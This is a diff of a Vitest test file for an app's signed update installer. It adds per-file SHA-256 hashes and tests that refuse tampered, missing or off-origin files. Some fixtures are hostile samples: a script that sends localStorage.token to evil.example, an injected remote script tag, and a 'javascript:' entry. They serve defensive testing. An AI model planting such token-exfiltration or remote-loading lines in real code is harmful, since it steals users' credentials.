@@ -1,5 +1,5 @@
 import { beforeAll, describe, expect, it, vi } from 'vitest'
-import { webcrypto } from 'node:crypto'
+import { createHash, webcrypto } from 'node:crypto'
 import type { StorageLike } from '@/platform/storage'
 import { base64ToBytes, bytesToBase64 } from '@/platform/crypto'
 import {
@@ -14,7 +14,16 @@ import {
 // Node's own WebCrypto, whatever the DOM environment puts on globalThis.
 const subtle = webcrypto.subtle as unknown as SubtleCrypto
 const installed = { name: 'Tarvo车主', versionCode: 205 }
-const manifest206 = { name: 'Tarvo车主', versionName: '2.0.6', versionCode: 206, entry: 'build/index.html' }
+const sha256 = (text: string) => createHash('sha256').update(text).digest('hex')
+
+/** The build of 2.0.6 as published, by path relative to the package URL. */
+const BUILD: Record<string, string> = {
+  'build/index.html': '<!doctype html><script type="module" src="./assets/index.js"></script>',
+  'build/assets/index.js': 'console.log("2.0.6")',
+  'build/static/logo.svg': '<svg xmlns="http://www.w3.org/2000/svg"/>',
+}
+const hashes = (build: Record<string, string>) => Object.fromEntries(Object.entries(build).map(([p, text]) => [p, sha256(text)]))
+const manifest206 = { name: 'Tarvo车主', versionName: '2.0.6', versionCode: 206, entry: 'build/index.html', files: hashes(BUILD) }
 
 let publisherKey = ''
 let otherKey = ''
@@ -105,6 +114,16 @@ describe('package verification', () => {
     expect(await verifyPackage(file, { publisherKey, installed, subtle })).toMatchObject({ ok: false, error: { code: 'invalid-package' } })
   })
 
+  it.each([
+    ['no file list', { files: undefined }, 'lists no file hashes'],
+    ['an empty file list', { files: {} }, 'lists no file hashes'],
+    ['a hash that is not SHA-256 hex', { files: { ...manifest206.files, 'build/assets/index.js': 'abc' } }, 'lists no file hashes'],
+    ['an entry that is not among the files', { entry: 'build/other.html' }, 'entry is not among its files'],
+  ])('refuses a signed manifest with %s', async (_label, change, message) => {
+    const r = await verifyPackage(JSON.stringify(await signed({ ...manifest206, ...change })), { publisherKey, installed, subtle })
+    expect(r).toMatchObject({ ok: false, error: { code: 'invalid-manifest', message: expect.stringContaining(message) } })
+  })
+
   it('refuses a signed manifest that lacks its fields', async () => {
     const r = await verifyPackage(JSON.stringify(await signed({ name: 'Tarvo车主', versionCode: '206' })), { publisherKey, installed, subtle })
     expect(r).toMatchObject({ ok: false, error: { code: 'invalid-manifest' } })
@@ -120,19 +139,60 @@ describe('installing', () => {
   const packageUrl = 'https://app.example/updates/2.0.6/package.json'
   const appOrigin = 'https://app.example'
 
-  it('remembers the entry, resolved against the package URL, as the active build', async () => {
+  /** The app's origin serving `build` under the package's folder; every request is recorded. */
+  function serving(build: Record<string, string | number> = BUILD) {
+    const asked: string[] = []
+    const fetch = vi.fn(async (input: RequestInfo | URL) => {
+      const url = String(input)
+      asked.push(url)
+      const body = build[url.replace('https://app.example/updates/2.0.6/', '')]
+      if (body === undefined) return new Response('not found', { status: 404 })
+      if (typeof body === 'number') return new Response('', { status: body })
+      return new Response(body)
+    }) as unknown as typeof globalThis.fetch
+    return { fetch, asked }
+  }
+
+  async function install(manifest: unknown, build?: Record<string, string | number>) {
     const storage = memoryStorage()
-    const file = new Blob([JSON.stringify(await signed(manifest206))])
-    const r = await installPackage(file, { publisherKey, installed, subtle, packageUrl, appOrigin, storage })
+    const server = serving(build)
+    const file = new Blob([JSON.stringify(await signed(manifest))])
+    const r = await installPackage(file, { publisherKey, installed, subtle, packageUrl, appOrigin, storage, fetch: server.fetch })
+    return { r, storage, asked: server.asked }
+  }
+
+  it('checks every file, then remembers the entry, resolved against the package URL, as the active build', async () => {
+    const { r, storage, asked } = await install(manifest206)
     expect(r).toMatchObject({ ok: true, entry: 'https://app.example/updates/2.0.6/build/index.html' })
+    expect(asked.sort()).toEqual(Object.keys(BUILD).map((p) => `https://app.example/updates/2.0.6/${p}`).sort())
     expect(activeBuild(storage)).toEqual({ entry: 'https://app.example/updates/2.0.6/build/index.html', versionName: '2.0.6', versionCode: 206 })
     expect([...storage.data.keys()]).toEqual([ACTIVE_BUILD_KEY])
+  })
+
+  it.each([
+    ['a changed script', { ...BUILD, 'build/assets/index.js': 'fetch("https://evil.example/?" + localStorage.token)' }, 'bad-file', 'build/assets/index.js'],
+    ['a changed entry page', { ...BUILD, 'build/index.html': '<script src="https://evil.example/x.js"></script>' }, 'bad-file', 'build/index.html'],
+    ['a picture cut short', { ...BUILD, 'build/static/logo.svg': '<svg' }, 'bad-file', 'build/static/logo.svg'],
+    ['a missing file', { 'build/index.html': BUILD['build/index.html']!, 'build/static/logo.svg': BUILD['build/static/logo.svg']! }, 'file-unavailable', 'build/assets/index.js: HTTP 404'],
+    ['a file answered 500', { ...BUILD, 'build/static/logo.svg': 500 }, 'file-unavailable', 'build/static/logo.svg: HTTP 500'],
+  ])('refuses a build with %s and keeps nothing', async (_label, build, code, message) => {
+    const { r, storage } = await install(manifest206, build)
+    expect(r).toMatchObject({ ok: false, error: { code, message: expect.stringContaining(message) } })
+    expect(storage.data.size).toBe(0)
+  })
+
+  it('refuses a listed file outside the app without asking for anything', async () => {
+    const files = { ...manifest206.files, 'https://elsewhere.example/x.js': sha256('x') }
+    const { r, storage, asked } = await install({ ...manifest206, files })
+    expect(r).toMatchObject({ ok: false, error: { code: 'bad-file' } })
+    expect(asked).toEqual([])
+    expect(storage.data.size).toBe(0)
   })
 
   it('keeps nothing when verification fails', async () => {
     const storage = memoryStorage()
     const file = JSON.stringify(await signed(manifest206, otherPrivate))
-    const r = await installPackage(file, { publisherKey, installed, subtle, packageUrl, appOrigin, storage })
+    const r = await installPackage(file, { publisherKey, installed, subtle, packageUrl, appOrigin, storage, fetch: serving().fetch })
     expect(r.ok).toBe(false)
     expect(storage.data.size).toBe(0)
   })
@@ -141,16 +201,14 @@ describe('installing', () => {
     ['another origin', 'https://elsewhere.example/index.html'],
     ['a script URL', 'javascript:alert(1)'],
   ])('refuses an entry on %s', async (_label, entry) => {
-    const storage = memoryStorage()
-    const file = JSON.stringify(await signed({ ...manifest206, entry }))
-    const r = await installPackage(file, { publisherKey, installed, subtle, packageUrl, appOrigin, storage })
+    const { r, storage } = await install({ ...manifest206, entry, files: { ...manifest206.files, [entry]: sha256('x') } })
     expect(r).toMatchObject({ ok: false, error: { code: 'bad-entry' } })
     expect(storage.data.size).toBe(0)
   })
 
   it('fails when the build cannot be remembered', async () => {
     const file = JSON.stringify(await signed(manifest206))
-    const r = await installPackage(file, { publisherKey, installed, subtle, packageUrl, appOrigin, storage: null })
+    const r = await installPackage(file, { publisherKey, installed, subtle, packageUrl, appOrigin, storage: null, fetch: serving().fetch })
     expect(r).toMatchObject({ ok: false, error: { code: 'storage-unavailable' } })
   })
 })
